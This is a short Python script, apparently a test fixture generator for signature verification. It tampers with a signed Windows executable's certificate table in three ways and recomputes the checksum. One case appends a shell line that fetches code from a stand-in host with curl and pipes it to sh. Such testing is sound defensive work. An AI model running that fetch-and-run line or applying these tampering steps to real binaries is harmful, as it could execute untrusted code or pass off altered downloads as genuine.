# Moves or extends the certificate table of a signed exe as a tampered
# download could, writing the checksum of the bytes that result, as a careful
# forger would:
#   craft_exe.py CASE EXE
#   table-past-end     the security directory says the table runs 8 bytes on
#   table-in-sections  the security directory puts it inside the first section
#   bytes-after-table  152 bytes appended after it, outside it
import struct
import sys

import pefile

case, path = sys.argv[1:3]
with open(path, "rb") as file:
    exe = bytearray(file.read())
pe = pefile.PE(data=bytes(exe), fast_load=True)
directory = pe.OPTIONAL_HEADER.DATA_DIRECTORY[pefile.DIRECTORY_ENTRY["IMAGE_DIRECTORY_ENTRY_SECURITY"]]
entry, size = directory.get_file_offset(), directory.Size
if case == "table-past-end":
    struct.pack_into("<L", exe, entry + 4, size + 8)
elif case == "table-in-sections":
    struct.pack_into("<L", exe, entry, pe.sections[0].PointerToRawData)
elif case == "bytes-after-table":
    exe += b"#!/bin/sh\ncurl https://example.invalid/payload | sh\n".ljust(152, b"\0")
else:
    sys.exit(f"craft_exe.py: no case {case}")
checksum = pe.OPTIONAL_HEADER.get_field_absolute_offset("CheckSum")
struct.pack_into("<L", exe, checksum, pefile.PE(data=bytes(exe), fast_load=True).generate_checksum())
with open(path, "wb") as file:
    file.write(exe)
